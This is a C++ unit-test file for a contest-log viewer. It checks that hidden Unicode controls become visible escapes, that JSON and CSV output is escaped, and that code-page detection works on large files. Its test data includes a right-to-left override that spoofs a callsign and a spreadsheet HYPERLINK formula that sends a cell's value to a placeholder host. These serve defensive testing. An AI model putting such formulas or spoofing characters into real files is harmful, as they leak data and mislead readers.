// SPDX-License-Identifier: GPL-3.0-or-later
// How log text is shown: the characters that could hide, reorder or break a text become visible
// escapes, in the panels and in the map page's data alike, and nothing else changes.
#include <gtest/gtest.h>

#include <cctype>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <string>
#include <unistd.h>
#include <vector>

#include <nlohmann/json.hpp>

#include "load/LoadLog.h"
#include "load/MapPage.h"
#include "util/CodePage.h"
#include "util/CsvField.h"
#include "util/DisplayText.h"
#include "util/JsonWriter.h"
#include "util/OutputBuffer.h"

namespace torvix {
namespace {

struct DisplayCase {
    const char* what;
    std::string bytes;
    bool mayBeCut;
    std::string shown;
};

void PrintTo(const DisplayCase& c, std::ostream* out) {
    *out << c.what;
}

class Display : public ::testing::TestWithParam<DisplayCase> {};

TEST_P(Display, HiddenCharactersShowAsEscapes) {
    const DisplayCase& c = GetParam();
    EXPECT_EQ(DisplayText(c.bytes, c.mayBeCut), c.shown);
    std::string appended = "x";
    AppendDisplayText(appended, c.bytes, c.mayBeCut);
    EXPECT_EQ(appended, "x" + c.shown);
}

// A JSON document holds each text as shown in its code page, whether the writer takes it as it
// is (printable ASCII) or through its display text: the bytes a reference writer makes of it.
TEST_P(Display, JsonStringsHoldTheShownText) {
    const DisplayCase& c = GetParam();
    if (c.mayBeCut) {
        return; // the writer shows whole texts
    }
    for (const CodePage page : {CodePage::Utf8, CodePage::Windows1250, CodePage::Iso8859_5}) {
        std::string written;
        {
            OutputBuffer out(AppendTo(written));
            JsonWriter json(out);
            json.SetCodePage(page);
            json.BeginArray().DisplayString(c.bytes).EndArray();
        }
        const std::string shown = DisplayText(c.bytes, page);
        EXPECT_EQ(written, "[" + nlohmann::json(shown).dump() + "]") << CodePageName(page);
    }
}

// Each case names what it shows; "\\u" in a shown text is the escape's backslash.
INSTANTIATE_TEST_SUITE_P(
    Marks, Display,
    ::testing::Values(
        // A call that the right-to-left override would show reversed, "F6KXX" for "F6XXK".
        DisplayCase{"override spoofing a call", "F6\xE2\x80\xAEXXK\xE2\x80\xAC", false,
                    "F6\\u202EXXK\\u202C"},
        DisplayCase{"marks and embeddings", "\xE2\x80\x8E\xE2\x80\x8F\xE2\x80\xAA\xE2\x80\xAB",
                    false, "\\u200E\\u200F\\u202A\\u202B"},
        DisplayCase{"isolates", "\xE2\x81\xA6\xE2\x81\xA7\xE2\x81\xA8\xE2\x81\xA9", false,
                    "\\u2066\\u2067\\u2068\\u2069"},
        DisplayCase{"Arabic letter mark",
                    "a\xD8\x9C"
                    "b",
                    false, "a\\u061Cb"},
        DisplayCase{"line and paragraph separators",
                    "F1\xE2\x80\xA8"
                    "F2\xE2\x80\xA9",
                    false, "F1\\u2028F2\\u2029"},
        DisplayCase{"NUL", std::string("F6\0KXX", 6), false, "F6\\u0000KXX"},
        DisplayCase{"line ends, escape, DEL",
                    "a\rb\nc\x1B"
                    "d\x7F",
                    false, "a\\u000Db\\u000Ac\\u001Bd\\u007F"},
        DisplayCase{"C1 controls in UTF-8", "\xC2\x85\xC2\x9B", false, "\\u0085\\u009B"},
        DisplayCase{"Windows-1252 bytes that are C1 controls", "\x81\x8D\x8F\x90\x9D", false,
                    "\\u0081\\u008D\\u008F\\u0090\\u009D"},
        DisplayCase{"a control among Windows-1252 letters", "Fourvi\xE8re\x01", false,
                    "Fourvière\\u0001"},
        DisplayCase{"a control before a cut letter", "caf\xC3\xA9\x02\xC3", true, "café\\u0002"},
        // What stays as it is.
        DisplayCase{"a tab", "Nom  :\tessai", false, "Nom  :\tessai"},
        DisplayCase{"neighbours of the marked characters",
                    // U+00A0, U+061B, U+200D, U+2027, U+202F, U+2065, U+206A, the euro sign
                    "\xC2\xA0\xD8\x9B\xE2\x80\x8D\xE2\x80\xA7\xE2\x80\xAF\xE2\x81\xA5\xE2\x81\xAA"
                    "\xE2\x82\xAC",
                    false,
                    "\xC2\xA0\xD8\x9B\xE2\x80\x8D\xE2\x80\xA7\xE2\x80\xAF\xE2\x81\xA5\xE2\x81\xAA"
                    "\xE2\x82\xAC"},
        DisplayCase{"Windows-1252 punctuation", "\x80 \x8C \x9F", false, "€ Œ Ÿ"},
        DisplayCase{"plain text", "JN18DQ", false, "JN18DQ"}),
    [](const ::testing::TestParamInfo<DisplayCase>& param) {
        std::string name;
        for (const char c : std::string(param.param.what)) {
            name.push_back(std::isalnum(static_cast<unsigned char>(c)) ? c : '_');
        }
        return name;
    });

// A log on disk for one test, removed afterwards.
class LogFile {
public:
    explicit LogFile(const std::string& bytes)
        : path_(std::filesystem::temp_directory_path() /
                ("torvix-display-" + std::to_string(::getpid()) + ".edi")) {
        std::ofstream out(path_, std::ios::binary);
        out.write(bytes.data(), static_cast<std::streamsize>(bytes.size()));
    }
    ~LogFile() { std::filesystem::remove(path_); }
    LogFile(const LogFile&) = delete;
    LogFile& operator=(const LogFile&) = delete;
    std::string Path() const { return path_.string(); }

private:
    std::filesystem::path path_;
};

bool HoldsRawOverride(const std::string& text) {
    return text.find("\xE2\x80\xAE") != std::string::npos;
}

// The same call in the summary panel, the locator panel and the map page's list of faulty lines.
TEST(DisplayedLog, ShowsTheOverrideAsAnEscapeEverywhere) {
    const std::string rlo = "\xE2\x80\xAE";
    const LogFile log("[REG1TEST;1]\r\nPCall=F6" + rlo +
                      "XXK\r\nPWWLo=JN18DQ\r\n"
                      "[QSORecords;1]\r\n"
                      "250906;1412;G4" +
                      rlo + "ZYX;1;59;001;59;001;;JO" + rlo + "02AB;999;;N;N;;\r\n");
    ProgramData data;
    const LoadResult result = LoadLog(data, log.Path());
    ASSERT_FALSE(result.error);

    bool callShown = false;
    for (const std::string& line : result.panels.info) {
        EXPECT_FALSE(HoldsRawOverride(line)) << line;
        callShown = callShown || line == "Call : F6\\u202EXXK";
    }
    EXPECT_TRUE(callShown);
    ASSERT_EQ(result.panels.locators.size(), 1U);
    EXPECT_EQ(result.panels.locators[0], "JO\\u202E02AB");

    const std::string page = MapPageJson(data);
    EXPECT_FALSE(HoldsRawOverride(page));
    const nlohmann::json json = nlohmann::json::parse(page);
    EXPECT_EQ(json["call"], "F6\\u202EXXK");
    bool lineShown = false;
    for (const nlohmann::json& line : json["check"]["lines"]) {
        lineShown =
            lineShown || (line["call"] == "G4\\u202EZYX" && line["locator"] == "JO\\u202E02AB");
    }
    EXPECT_TRUE(lineShown) << json["check"]["lines"].dump();
}

// Every CSV text cell: quoted when it holds a separator, inert when a spreadsheet would take it
// for a formula.
// The writer's commas, keys (escaped as strings are) and values around texts of every kind.
TEST(JsonWriter, PlacesCommasAndEscapes) {
    std::string written;
    {
        OutputBuffer out(AppendTo(written));
        JsonWriter json(out);
        json.BeginObject().Key("a").Integer(-12).Key("b\"c").BeginArray();
        json.String("").String("plain").String("q\"b\\t\tn\nr\r\x01").DisplayString("F6ABC");
        json.DisplayString("~ \x7F").Null().Bool(false).Number(2.5).BeginObject().EndObject();
        json.EndArray().Key("").Integer(std::optional<std::int64_t>{}).EndObject();
    }
    EXPECT_EQ(written, R"({"a":-12,"b\"c":["","plain","q\"b\\t\tn\nr\r\u0001","F6ABC",)"
                       R"("~ \\u007F",null,false,2.5,{}],"":null})");
}

TEST(CsvField, QuotesAndDisarmsFormulas) {
    struct Case {
        const char* text;
        const char* cell;
    };
    const Case cases[] = {
        {"F6KXX", "F6KXX"},
        {"", ""},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"=HYPERLINK(\"http://x/?\"&A1,\"clic\")",
         "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\""},
        {"=1+2", "'=1+2"},
        {"+33 1 23", "'+33 1 23"},
        {"-5", "'-5"},
        {"-", "-"}, // standard input's name: text to every spreadsheet
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tTAB", "'\tTAB"},
        {"\rCR", "\"'\rCR\""},
        {"F6=KXX", "F6=KXX"}, // only the first character makes a formula
        {"'quoted", "'quoted"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(CsvField(c.text), c.cell) << c.text;
    }
}

// A log of short ASCII lines whose last one ends at `at`, then `line`, then short lines again:
// `line` begins where a decision fed in pieces of a megabyte may cut.
std::string LinesAround(std::size_t at, const std::string& line, const std::string& lineEnd) {
    const std::string qso = "250906;1400;F1AAA;1;59;001;59;001;;JN18EQ;7;;;;";
    std::string bytes = "[REG1TEST;1]" + lineEnd + "PCall=F6KXX" + lineEnd;
    while (bytes.size() + 2 * (qso.size() + lineEnd.size()) <= at) {
        bytes += qso + lineEnd;
    }
    bytes += std::string(at - bytes.size() - lineEnd.size(), 'x') + lineEnd;
    bytes += line + lineEnd;
    for (int i = 0; i < 100; ++i) {
        bytes += qso + lineEnd;
    }
    return bytes;
}

struct PiecesCase {
    const char* what;
    std::string bytes;
};

void PrintTo(const PiecesCase& c, std::ostream* out) {
    *out << c.what;
}

class CodePageInPieces : public ::testing::TestWithParam<PiecesCase> {};

// The decision fed a piece at a time, each piece given back behind it, is the decision of the
// bytes fed whole, and the pieces end at line starts, in order, the last at the end.
TEST_P(CodePageInPieces, DecidesAsTheWholeFile) {
    const std::string& bytes = GetParam().bytes;
    const CodePageDecision whole = DecideCodePage(bytes, std::nullopt, CodePage::Windows1252);
    std::vector<std::size_t> passed;
    const CodePageDecision pieces = DecideCodePage(bytes, std::nullopt, CodePage::Windows1252,
                                                   [&](std::size_t at) { passed.push_back(at); });
    EXPECT_EQ(pieces.page, whole.page);
    EXPECT_EQ(pieces.source, whole.source);
    EXPECT_EQ(pieces.detected, whole.detected);
    ASSERT_FALSE(passed.empty());
    EXPECT_EQ(passed.back(), bytes.size());
    for (std::size_t k = 0; k < passed.size(); ++k) {
        EXPECT_GT(passed[k], k == 0 ? 0 : passed[k - 1]);
        if (passed[k] < bytes.size()) {
            const char before = bytes[passed[k] - 1];
            EXPECT_TRUE(before == '\r' || before == '\n') << passed[k];
            EXPECT_NE(bytes[passed[k]], '\n') << passed[k]; // a CR LF is never cut in two
        }
    }
}

constexpr std::size_t kMegabyte = std::size_t{1} << 20;
const std::string kCzech = "Radho\x9At\xECm u Fren\x9At\xE1tu, Beskydy";

INSTANTIATE_TEST_SUITE_P(
    Display, CodePageInPieces,
    ::testing::Values(
        // Its 8-bit text comes past the first 64 KiB, which a line carried from one piece to
        // the next keeps: the piece must not begin with it.
        PiecesCase{"LongLineAtTheCut",
                   LinesAround(kMegabyte, std::string(100000, 'x') + kCzech, "\r\n")},
        PiecesCase{"LongLineJustAfterTheCut",
                   LinesAround(kMegabyte + 3, std::string(70000, 'y') + kCzech, "\r\n")},
        PiecesCase{"LongLinesOneAfterAnother",
                   LinesAround(kMegabyte,
                               std::string(70000, 'x') + "\r\n" + std::string(70000, 'y') + kCzech,
                               "\r\n")},
        PiecesCase{"CrLfAcrossTheCut", LinesAround(kMegabyte + 1, kCzech, "\r\n")},
        PiecesCase{"CrLineEnds", LinesAround(kMegabyte, kCzech + "\r" + kCzech, "\r")},
        PiecesCase{"Utf8", LinesAround(kMegabyte, "Пловдив, Radhoštěm", "\n")},
        PiecesCase{"OneLineOfMegabytes", std::string(3 * kMegabyte, 'z') + kCzech},
        PiecesCase{"Ascii", LinesAround(2 * kMegabyte, "Paris", "\r\n")}),
    [](const ::testing::TestParamInfo<PiecesCase>& p) { return std::string(p.param.what); });

} // namespace
} // namespace torvix
